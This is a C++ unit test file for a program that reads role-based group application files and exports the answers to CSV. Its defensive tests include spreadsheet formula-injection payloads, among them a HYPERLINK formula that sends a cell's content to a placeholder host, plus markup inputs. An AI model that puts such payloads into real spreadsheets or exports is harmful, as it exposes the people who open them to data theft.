// Reading application files back (appgen --answers): every answer of every
// role comes back exactly, and a file that the program could not have
// written is refused with the reason and the first place that differs.
#include "forms/application_reader.h"

#include <gtest/gtest.h>

#include <random>
#include <string>
#include <vector>

#include "forms/answers_sheet.h"
#include "support/csv_reader.h"
#include "support/random_application.h"

namespace appgen {
namespace {

using test::Role;

// The roles in the order the tests cycle through; the sheet test picks All_Roles[i % 4], so the
// roles take turns.
constexpr Role All_Roles[] = {Role::Musician, Role::Artist, Role::Coder, Role::Other};

// Only the texts, in reading order, to compare with the answers the random application typed.
std::vector<std::string> Texts(const Application_Reading& reading) {
  std::vector<std::string> texts;
  for (const Labelled_Answer& answer : reading.answers) texts.push_back(answer.text);
  return texts;
}

TEST(ApplicationReader, GivesBackEveryAnswerOfEveryRole) {
  // A fixed seed makes each run read the same 50 random applications per role, so a failure can be
  // repeated.
  std::mt19937 random(28);
  for (Role role : All_Roles) {
    SCOPED_TRACE(test::Role_Name(role));
    for (int i = 0; i < 50; ++i) {
      test::Random_Application application = test::Make_Random_Application(role, random);
      Application_Reading reading = Read_Application(application.file);
      // ASSERT, not EXPECT: a refused reading carries no answers, so comparing them would only add
      // noise.
      ASSERT_TRUE(reading.accepted) << reading.reason << " at " << reading.place;
      EXPECT_STREQ(reading.role, test::Role_Name(role));
      EXPECT_EQ(Texts(reading), application.answers);
    }
  }
}

// Empty and full answers, and the labels each role's answers come under.
TEST(ApplicationReader, LabelsFollowTheForms) {
  struct Case {
    Role role;
    std::vector<std::string> role_labels;  // the role form's, after the personal info's
  };
  const std::string why = "Briefly summarize why you want to join.";
  const Case cases[] = {
      {Role::Musician,
       {"Which tracker do you use(ie,ST3.21)?", "What formats do you use(ie,MOD,S3M)?",
        "Do you have a problem getting your music to me through the internet?",
        "How often do you write music?", "What is the average size of your songs?", why,
        why + " (line 2)"}},
      {Role::Artist,
       {"What mediums can you draw in?", "How often can you draw for the group?", why,
        why + " (line 2)"}},
      {Role::Coder,
       {"What language do you code in?", "What have you previously coded?",
        "What can you code for the group?", "What can you code for the group? (line 2)",
        "Will you be willing to give out a copy of the source code(s) to the group coordinator?",
        why, why + " (line 2)"}},
      {Role::Other,
       {"What can you do for the group?", "What can you do for the group? (line 2)",
        "What can you do for the group? (line 3)", "What can you do for the group? (line 4)",
        "What can you do for the group? (line 5)", "What can you do for the group? (line 6)",
        "Why do you want to join?", "Why do you want to join? (line 2)",
        "Why do you want to join? (line 3)", "Why do you want to join? (line 4)",
        "Why do you want to join? (line 5)", "Why do you want to join? (line 6)"}},
  };
  const std::vector<std::string> personal = {"Handle",
                                             "Full Name",
                                             "Date of Birth",
                                             "Address",
                                             "Address (line 2)",
                                             "Country",
                                             "Time Zone",
                                             "Voice Phone",
                                             "Data Phone",
                                             "Email address",
                                             "How frequently do you check your email?",
                                             "When can you be reached by voice phone?"};
  for (const Case& c : cases) {
    SCOPED_TRACE(test::Role_Name(c.role));
    // Each role is read twice, once with every answer empty and once with every field filled to
    // its capacity.
    for (bool full : {false, true}) {
      Answers answers;
      // A slot with takes set is filled with '9' and any other with '~', each to its full
      // capacity, written through the member pointer field.slot.
      if (full)
        for (const auto& slots : {test::Personal_Slots(), test::Role_And_Essay_Slots(c.role)})
          for (const test::Field_Slot& field : slots)
            answers.*field.slot =
                CountedString(std::string(field.capacity, field.takes ? '9' : '~'));
      Application_Reading reading = Read_Application(test::Expected_File(c.role, answers));
      ASSERT_TRUE(reading.accepted) << reading.reason << " at " << reading.place;
      // Expected order: the twelve personal labels, then the role's, then six essay lines.
      std::vector<std::string> labels = personal;
      labels.insert(labels.end(), c.role_labels.begin(), c.role_labels.end());
      labels.push_back("Personal essay");
      for (int line = 2; line <= 6; ++line)
        labels.push_back("Personal essay (line " + std::to_string(line) + ")");
      ASSERT_EQ(reading.answers.size(), labels.size());
      for (std::size_t i = 0; i < labels.size(); ++i) {
        EXPECT_EQ(reading.answers[i].label, labels[i]);
        // Full answers must come back at their slot's capacity. The first twelve come from the
        // personal slots, the rest from the role-and-essay slots shifted down by twelve; for
        // example, answer 12 is role slot 0. Empty answers come back at length 0.
        EXPECT_EQ(
            reading.answers[i].text.size(),
            full ? test::Personal_Slots().size() > i
                       ? static_cast<std::size_t>(test::Personal_Slots()[i].capacity)
                       : static_cast<std::size_t>(
                             test::Role_And_Essay_Slots(c.role)[i - test::Personal_Slots().size()]
                                 .capacity)
                 : 0u);
      }
    }
  }
}

// The cell a spreadsheet must see for Text: text, never a formula. A cell
// that would begin with = + - @, a tab or CR, or with ', begins with one '
// more, and nothing else is changed.
std::string Safe_Cell(const std::string& text) {
  // Only the first byte decides: "=1" becomes "'=1" while "1-2" stays. "'quoted" becomes
  // "''quoted", so a text that itself begins with ' stays apart from a guarded one.
  bool guarded = !text.empty() && std::string("=+-@\t\r'").find(text[0]) != std::string::npos;
  return guarded ? "'" + text : text;
}

// The sheet: one header for every role, a row per file, every answer in its
// question's column, whatever commas, quotes and spaces it holds, and every
// cell of it text to a spreadsheet: answers and file names that begin as
// formulas do (the random answers often do) each begin with a '.
TEST(AnswersSheet, EveryAnswerComesBackFromTheCsvAsText) {
  // Forty applications, ten of each role, all written into one sheet under a single header.
  std::mt19937 random(4180);
  std::string sheet = Sheet_Header();
  std::vector<test::Random_Application> applications;
  // Names that test the quoting: a comma, inner quotes and a leading space, each formula starter =
  // + - @ tab and CR, and one or two leading quotes.
  const std::vector<std::string> hostile_names = {" a, \"quoted\" name.app",
                                                  "=HYPERLINK(\"http://x/?\"&B2,\"Click\").app",
                                                  "+1.app",
                                                  "-2.app",
                                                  "@SUM(A1).app",
                                                  "\t=3.app",
                                                  "\r=4.app",
                                                  "'quoted.app",
                                                  "''twice.app"};
  std::vector<std::string> names;
  for (int i = 0; i < 40; ++i) {
    Role role = All_Roles[i % 4];
    applications.push_back(test::Make_Random_Application(role, random));
    // The first nine files take the hostile names and the rest plain "app-i.app" names.
    names.push_back(i < static_cast<int>(hostile_names.size())
                        ? hostile_names[static_cast<std::size_t>(i)]
                        : "app-" + std::to_string(i) + ".app");
    sheet += Sheet_Row(names.back(), Read_Application(applications.back().file));
  }
  // Read_Csv must split the sheet back into one record for the header and one per application.
  auto records = test::Read_Csv(sheet);
  ASSERT_EQ(records.size(), applications.size() + 1);
  const std::vector<std::string>& header = records[0];
  // The header is File, Role, and then every label of Sheet_Labels in order.
  ASSERT_EQ(header.size(), Sheet_Labels().size() + 2);
  EXPECT_EQ(header[0], "File");
  EXPECT_EQ(header[1], "Role");
  EXPECT_EQ(header[2], "Handle");
  EXPECT_EQ(header.back(), "Personal essay (line 6)");
  for (std::size_t column = 2; column < header.size(); ++column)
    EXPECT_EQ(header[column], Sheet_Labels()[column - 2]);
  int guarded = 0;
  for (std::size_t i = 0; i < applications.size(); ++i) {
    SCOPED_TRACE(names[i]);
    const std::vector<std::string>& row = records[i + 1];
    ASSERT_EQ(row.size(), header.size());
    // What each cell stands for: the name, the role, the answer under its
    // label or nothing.
    std::vector<std::string> texts(header.size());
    texts[0] = names[i];
    texts[1] = test::Role_Name(All_Roles[i % 4]);
    Application_Reading reading = Read_Application(applications[i].file);
    std::size_t filled = 0;
    // Answers are matched to columns by label. A label used by several roles, such as the why-join
    // lines, has one column. Columns for another role's questions stay as empty strings.
    for (std::size_t column = 2; column < header.size(); ++column)
      for (std::size_t a = 0; a < reading.answers.size(); ++a)
        if (header[column] == reading.answers[a].label) {
          texts[column] = applications[i].answers[a];
          ++filled;
        }
    // Each answer must land in exactly one column: no label repeats within an application, and
    // every label has a column.
    EXPECT_EQ(filled, applications[i].answers.size()) << "each answer in one column";
    for (std::size_t column = 0; column < header.size(); ++column) {
      // The raw cell must be the guarded text, and Sheet_Text must undo the guard to give back the
      // text itself.
      EXPECT_EQ(row[column], Safe_Cell(texts[column])) << header[column];
      EXPECT_EQ(test::Sheet_Text(row[column]), texts[column]) << header[column];
      // Counts the cells whose raw form differs from their text, that is, the guarded ones.
      guarded += row[column] != texts[column];
    }
  }
  // The random answers begin as formulas often enough to matter.
  EXPECT_GT(guarded, 100);
}

// A field is quoted only when it holds a comma, a quote, CR or LF, or begins or ends with a space;
// inner quotes are doubled.
TEST(AnswersSheet, QuotesOnlyWhatNeedsIt) {
  EXPECT_EQ(Csv_Field("plain text"), "plain text");
  EXPECT_EQ(Csv_Field(""), "");
  EXPECT_EQ(Csv_Field("a,b"), "\"a,b\"");
  EXPECT_EQ(Csv_Field("say \"hi\""), "\"say \"\"hi\"\"\"");
  EXPECT_EQ(Csv_Field(" lead"), "\" lead\"");
  EXPECT_EQ(Csv_Field("trail "), "\"trail \"");
  EXPECT_EQ(Csv_Field("two\r\nlines"), "\"two\r\nlines\"");
  // A ' in front, quoted as ever where the text needs it.
  EXPECT_EQ(Csv_Field("=1+2"), "'=1+2");
  EXPECT_EQ(Csv_Field("-"), "'-");
  EXPECT_EQ(Csv_Field("'"), "''");
  // The guard goes in before quoting, so "@x, y" becomes "'@x, y" and is then quoted for its
  // comma.
  EXPECT_EQ(Csv_Field("@x, y"), "\"'@x, y\"");
  EXPECT_EQ(Csv_Field("\r=1"), "\"'\r=1\"");
  // A tab alone needs no quoting, so "\t=1" gets only the guard; " =1" begins with a space, not a
  // formula starter, so it is only quoted.
  EXPECT_EQ(Csv_Field("\t=1"), "'\t=1");
  EXPECT_EQ(Csv_Field(" =1"), "\" =1\"");
  EXPECT_EQ(Csv_Field("1-2"), "1-2");
}

// Whatever the editor lets an applicant type into a date or a phone number:
// nothing, part of it, its marks, all of it.
TEST(ApplicationReader, TakesEveryDateAndPhoneTheEditorTakes) {
  // Every value uses only digits and - . E e, and none is longer than its field: "-.Ee12" fills
  // the six date positions and "555-123-45" the ten phone positions.
  for (const char* date : {"", "1", "1203", "120396", "-.Ee12", "------"})
    for (const char* phone : {"", "555", "555-123-45", "5551234567", "1.5E-3", "eeeeeeeeee"}) {
      SCOPED_TRACE(std::string(date) + " / " + phone);
      Answers answers;
      answers.Birth_Date = date;
      answers.Voice_Phone = phone;
      answers.Data_Phone = phone;
      Application_Reading reading = Read_Application(test::Expected_File(Role::Coder, answers));
      ASSERT_TRUE(reading.accepted) << reading.reason << " at " << reading.place;
      // Answers 2, 7 and 8 are Date of Birth, Voice Phone and Data Phone in the personal labels'
      // order.
      EXPECT_EQ(reading.answers[2].text, date);
      EXPECT_EQ(reading.answers[7].text, phone);
      EXPECT_EQ(reading.answers[8].text, phone);
    }
}

// --- Refused files -------------------------------------------------------------------

// File with the bytes at Line and Column (from 1) replaced: Count of them by With.
std::string Altered(std::string file, int line, int column, std::size_t count,
                    const std::string& with) {
  std::size_t at = 0;
  for (int l = 1; l < line; ++l) at = file.find('\n', at) + 1;
  return file.replace(at + static_cast<std::size_t>(column - 1), count, with);
}

TEST(ApplicationReader, RefusesWhatTheProgramCouldNotHaveWritten) {
  Answers answers;
  answers.Handle = "abc";
  answers.Tracker = "FT2";
  const std::string genuine = test::Expected_File(Role::Musician, answers);
  // The unaltered file must be accepted first, so that each refusal below comes from its
  // alteration alone.
  ASSERT_TRUE(Read_Application(genuine).accepted);
  // Personal info on lines 1-27 (its answers from line 12), the musician
  // form on 28-51 (answers from line 38), the essay on 52-69.
  struct Case {
    const char* what;
    std::string file;
    std::string reason, place;
  };
  std::string handle_line = "\x1B[8A\x1B[11C";
  // Each place names the line and column from 1, then the section and what lies there: a frame
  // line, a placement line or an answer's label.
  const Case cases[] = {
      {"one byte of the art", Altered(genuine, 32, 10, 1, "X"), "a form altered",
       "line 32, column 10 (musician section, frame line 5)"},
      {"a bracket moved", Altered(genuine, 4, 10, 2, "[ "), "a form altered",
       "line 4, column 10 (personal info section, frame line 3)"},
      {"a cursor move changed", Altered(genuine, 12, 8, 1, "2"), "an answer moved from its field",
       "line 12, column 8 (personal info section, answer \"Handle\")"},
      {"text on an empty placement line", Altered(genuine, 39, 1, 0, "x"),
       "text outside the fields", "line 39, column 1 (musician section, placement line 2)"},
      {"cut short", genuine.substr(0, genuine.size() - 5), "the file is cut short",
       "line 69, column 2 (essay section, last line)"},
      {"cut at a line end", genuine.substr(0, genuine.find("\x1B[7A\x1B[3C")),
       "the file is cut short",
       "line 38, column 1 (musician section, answer \"Which tracker do "
       "you use(ie,ST3.21)?\")"},
      {"a byte added at the end", genuine + "x", "bytes after the end of the application",
       "line 70, column 1 (after the essay section)"},
      {"a second application after it", genuine + genuine, "bytes after the end of the application",
       "line 70, column 1 (after the essay section)"},
      {"a PNG file", std::string("\x89PNG\r\n\x1A\n\0\0\0\rIHDR", 16), "not an application",
       "line 1, column 1 (personal info section, first line)"},
      {"plain text", "Dear halvoren,\r\nplease take me.\r\n", "not an application",
       "line 1, column 1 (personal info section, first line)"},
      {"an empty file", "", "not an application: the file is empty",
       "line 1, column 1 (personal info section, first line)"},
      {"a file too large", std::string(Max_Application_Size + 1, 'x'),
       "not an application: larger than any application file", "line 1, column 1"},
      {"a control byte in an answer", Altered(genuine, 12, 11, 1, "\x1B"),
       "an answer holds a byte that cannot be typed (1Bh)",
       "line 12, column 11 (personal info section, answer \"Handle\")"},
      {"a byte above 126 in an answer", Altered(genuine, 38, 10, 1, "\xDB"),
       "an answer holds a byte that cannot be typed (DBh)",
       "line 38, column 10 (musician section, answer \"Which tracker do you use(ie,ST3.21)?\")"},
      {"an answer longer than its field", Altered(genuine, 12, 13, 0, std::string(24, 'd')),
       "an answer longer than its field (27 characters, the field takes 26)",
       "line 12, column 36 (personal info section, answer \"Handle\")"},
      {"an answer longer than any field", Altered(genuine, 12, 13, 0, std::string(300, 'd')),
       "an answer longer than its field",
       "line 12, column 265 (personal info section, answer \"Handle\")"},
      {"a line end lost", Altered(genuine, 12, 13, 2, ""), "an answer moved from its field",
       "line 13, column 4 (personal info section, answer \"Full Name\")"},
      // Dates and phone numbers hold digits and - . E e only: what the
      // editor refuses to type there is no answer of the program's.
      {"a formula as the date", Altered(genuine, 14, 6, 0, "=1+2"),
       "an answer holds a character its field does not take ('=')",
       "line 14, column 6 (personal info section, answer \"Date of Birth\")"},
      {"a formula as a phone", Altered(genuine, 19, 10, 0, "@SUM(A1)"),
       "an answer holds a character its field does not take ('@')",
       "line 19, column 10 (personal info section, answer \"Voice Phone\")"},
      {"markup as a phone", Altered(genuine, 20, 6, 0, "555<b>x</b>"),
       "an answer longer than its field (11 characters, the field takes 10)",
       "line 20, column 16 (personal info section, answer \"Data Phone\")"},
      {"markup in a phone", Altered(genuine, 20, 6, 0, "<b>x</b>"),
       "an answer holds a character its field does not take ('<')",
       "line 20, column 6 (personal info section, answer \"Data Phone\")"},
      {"the date's slashes", Altered(genuine, 14, 6, 0, "1/2/96"),
       "an answer holds a character its field does not take ('/')",
       "line 14, column 7 (personal info section, answer \"Date of Birth\")"},
      {"a space in the date", Altered(genuine, 14, 6, 0, "12 396"),
       "an answer holds a character its field does not take (' ')",
       "line 14, column 8 (personal info section, answer \"Date of Birth\")"},
  };
  // The reason for a too-long Handle counts its characters: the first character is at column 10,
  // so 24 added to "abc" make 27, and the first one too many is at 10 + 26 = 36. With 303
  // characters the reason gives no counts, and the place is the 256th character, 10 + 255 = 265.
  // "555<b>x</b>" is refused for its length, at its 11th character, before its '<' is looked at.
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Application_Reading reading = Read_Application(c.file);
    EXPECT_FALSE(reading.accepted);
    EXPECT_EQ(reading.reason, c.reason);
    EXPECT_EQ(reading.place, c.place);
    // A refused file gives back no answers at all, not even those read before the fault.
    EXPECT_TRUE(reading.answers.empty());
  }
}

}  // namespace
}  // namespace appgen
